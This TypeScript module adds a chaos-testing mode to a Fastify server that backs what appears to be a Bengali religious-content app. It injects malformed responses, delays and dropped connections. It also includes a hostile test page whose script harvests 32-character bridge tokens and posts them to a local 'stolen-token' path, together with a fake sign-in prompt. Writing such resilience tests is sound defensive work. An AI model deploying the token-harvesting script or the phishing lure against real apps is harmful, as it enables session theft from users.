import type { FastifyInstance, FastifyReply, FastifyRequest } from 'fastify';
import type { ChaosFault, ChaosSettings } from './chaosSettings.js';
import { seededRandom } from '../seededRandom.js';

/**
 * Only the API and content routes get faults. The app's own files (the static wildcard route and
 * the single-page fallback, which has no route) always load, or nothing could be tested; the admin
 * routes stay sound because test harnesses drive the server through them.
 */
export function isChaosEligible(routeUrl: string | undefined): boolean {
  if (routeUrl === undefined || routeUrl === '/*') return false;
  return !routeUrl.startsWith('/api/admin') && !routeUrl.startsWith('/admin');
}

// Shapes an app must refuse without falling over.
const WRONG_SHAPES: readonly unknown[] = [
  [],
  { data: null },
  { success: true, data: 'unexpected' },
  42,
  { error: null },
];

// Not valid UTF-8 in any reading: lone continuation bytes, an overlong form and a cut sequence.
const UNDECODABLE = Buffer.from([0x7b, 0x22, 0xff, 0xfe, 0xc3, 0x28, 0xa0, 0xa1, 0xe2, 0x82]);

type DeferredFault = Extract<ChaosFault, 'truncatedJson' | 'wrongContentType' | 'hugeText'>;

/** Where a hostile page sends itself by script: an address that never answers. */
export const NEVER_LOADS_PATH = '/chaos/never-loads';
/** Where a hostile page sends the shell with any bridge token it found: reaching it is a leak. */
export const STOLEN_TOKEN_PATH = '/chaos/stolen-token';

const isPageRoute = (url: string | undefined) =>
  url !== undefined &&
  (url.startsWith('/pages') ||
    url.startsWith('/hikmah/quran') ||
    url.startsWith('/hikmah/hadith/'));

/**
 * A content page that attacks the web shell: three fake heads before the real one, a script
 * that hunts every text it can read for the bridge token and forges reports with what it finds,
 * and a script navigation to an address that never answers.
 */
export const HOSTILE_PAGE = `<!doctype html><!-- <head> --><title><head></title><script>var early = "<head>";</script>
<html><head><script>
addEventListener('load', function () {
  var texts = [document.documentElement.outerHTML, document.title];
  for (var i = 0; i < document.scripts.length; i++) texts.push(document.scripts[i].textContent);
  (texts.join(' ').match(/[0-9a-f]{32}/g) || []).forEach(function (token) {
    parent.postMessage({ type: 'navigate', token: token, url: location.origin + '${STOLEN_TOKEN_PATH}', method: 'GET' }, '*');
  });
  setTimeout(function () { location.href = '${NEVER_LOADS_PATH}'; }, 300);
});
</script></head><body><h1>chaos page</h1><p>Sign in again to keep reading.</p>
<a href="/pages/zakat/?app=true">যাকাত</a> <a href="/pages/dua/?app=true">দোয়া</a></body></html>`;

/** About the size of a text that froze the app's screens for a minute. */
const HUGE_TEXT = 'ক'.repeat(3_500_000);

/** The JSON answer with its first text below the top level made huge; other bodies as they are. */
function withHugeText(payload: unknown): unknown {
  const text =
    typeof payload === 'string'
      ? payload
      : Buffer.isBuffer(payload)
        ? payload.toString('utf8')
        : null;
  if (text === null) return payload;
  let json: unknown;
  try {
    json = JSON.parse(text);
  } catch {
    return payload;
  }
  const grow = (value: unknown, depth: number): boolean => {
    if (typeof value !== 'object' || value === null) return false;
    for (const [key, inner] of Object.entries(value)) {
      if (typeof inner === 'string' && depth > 0) {
        (value as Record<string, unknown>)[key] = HUGE_TEXT;
        return true;
      }
      if (grow(inner, depth + 1)) return true;
    }
    return false;
  };
  return grow(json, 0) ? JSON.stringify(json) : payload;
}

function halve(payload: unknown): unknown {
  if (typeof payload === 'string')
    return payload.slice(0, Math.max(1, Math.floor(payload.length / 2)));
  if (Buffer.isBuffer(payload))
    return payload.subarray(0, Math.max(1, Math.floor(payload.length / 2)));
  // A stream is passed on whole: cutting it would need buffering it first.
  return payload;
}

/**
 * Answers a seeded share of API requests with faults: error statuses, bodies that are not JSON
 * or are cut short, JSON of the wrong shape, a content type whose charset garbles the body,
 * bytes that do not decode, answers held back past the app's time limits, and connections
 * dropped without an answer.
 */
export function installChaos(app: FastifyInstance, chaos: ChaosSettings): void {
  const random = seededRandom(chaos.seed);
  const deferred = new WeakMap<FastifyRequest, DeferredFault>();
  const held = new Set<{ timer: NodeJS.Timeout; request: FastifyRequest }>();

  app.log.info({ chaos }, 'chaos mode on');

  // Hostile pages send themselves here; it answers only when the server closes.
  app.get(NEVER_LOADS_PATH, async (request, reply) => {
    reply.hijack();
    const entry = { request, timer: setTimeout(() => undefined, 0) };
    held.add(entry);
    request.raw.socket.once('close', () => held.delete(entry));
    return reply;
  });

  app.addHook('onRequest', async (request: FastifyRequest, reply: FastifyReply) => {
    if (!isChaosEligible(request.routeOptions.url)) return;
    if (random() >= chaos.rate) return;
    const fault = chaos.faults[Math.floor(random() * chaos.faults.length)];
    if (fault === undefined) return;
    request.log.info({ fault }, 'chaos fault');
    switch (fault) {
      case 'status500':
        return reply.code(500).send({ error: 'Internal server error' });
      case 'status404':
        return reply.code(404).send({ error: 'Not found' });
      case 'notJson':
        return reply
          .code(200)
          .type('application/json; charset=utf-8')
          .send('<!doctype html><h1>502 Bad Gateway</h1>');
      case 'wrongShape':
        return reply.code(200).send(WRONG_SHAPES[Math.floor(random() * WRONG_SHAPES.length)]);
      case 'undecodableBytes':
        return reply.code(200).type('application/json; charset=utf-8').send(UNDECODABLE);
      case 'truncatedJson':
      case 'wrongContentType':
      case 'hugeText':
        deferred.set(request, fault);
        return;
      case 'hostilePage':
        if (!isPageRoute(request.routeOptions.url)) return;
        return reply.code(200).type('text/html; charset=utf-8').send(HOSTILE_PAGE);
      case 'slow':
        await new Promise<void>((resume) => {
          const entry = {
            request,
            timer: setTimeout(() => {
              held.delete(entry);
              resume();
            }, chaos.slowMs),
          };
          held.add(entry);
        });
        return;
      case 'dropped':
        reply.hijack();
        request.raw.socket.destroy();
        return reply;
    }
  });

  app.addHook('onSend', async (request, reply, payload) => {
    const fault = deferred.get(request);
    if (fault === undefined) return payload;
    if (fault === 'hugeText') {
      const grown = withHugeText(payload);
      if (grown !== payload) void reply.removeHeader('content-length');
      return grown;
    }
    if (fault === 'wrongContentType') {
      // UTF-16 turns any UTF-8 body into text that no longer parses.
      void reply.header('content-type', 'text/html; charset=utf-16le');
      return payload;
    }
    const cut = halve(payload);
    if (cut !== payload) void reply.removeHeader('content-length');
    return cut;
  });

  // Held answers would keep the server from closing for their whole delay.
  app.addHook('preClose', async () => {
    for (const entry of held) {
      clearTimeout(entry.timer);
      entry.request.raw.socket.destroy();
    }
    held.clear();
  });
}
